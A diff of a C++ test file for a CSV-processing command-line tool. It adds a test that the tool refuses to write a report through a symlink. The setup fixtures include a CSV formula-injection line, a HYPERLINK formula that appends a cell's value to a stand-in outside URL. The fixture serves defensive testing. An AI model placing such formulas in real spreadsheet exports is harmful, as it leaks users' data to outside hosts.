@@ -38,6 +38,7 @@ protected:
         write("not_a_report.json", "{\"printers\": 3}");
         write("formula.csv", "=HYPERLINK(\"http://a.example/?\"&B2;\"x\"),b1@example.com\n");
         std::filesystem::create_symlink(dir.path() / "people.csv", dir.path() / "link.csv");
+        std::filesystem::create_symlink(dir.path() / "elsewhere.json", dir.path() / "report-link.json");
         std::filesystem::create_directory(dir.path() / "sub");
     }
     void write(const std::string& name, const std::string& bytes) const {
@@ -162,6 +163,9 @@ INSTANTIATE_TEST_SUITE_P(
         UsageCase{"receipt_over_the_list_through_a_link",
                   run_of({"--csv", "{dir}/people.csv", "--receipt", "{dir}/link.csv"}), "pw\n", 2,
                   "--receipt 파일이 --csv 파일과 같습니다: {dir}/link.csv"},
+        UsageCase{"report_where_a_link_stands",
+                  run_of({"--csv", "{dir}/people.csv", "--report", "{dir}/report-link.json"}), "pw\n", 2,
+                  "--report 파일을 쓸 수 없습니다: {dir}/report-link.json\n링크입니다."},
         UsageCase{"receipt_over_the_previous_report",
                   run_of({"--csv", "{dir}/people.csv", "--skip-registered", "{dir}/not_a_report.json",
                           "--receipt", "{dir}/./not_a_report.json"}),
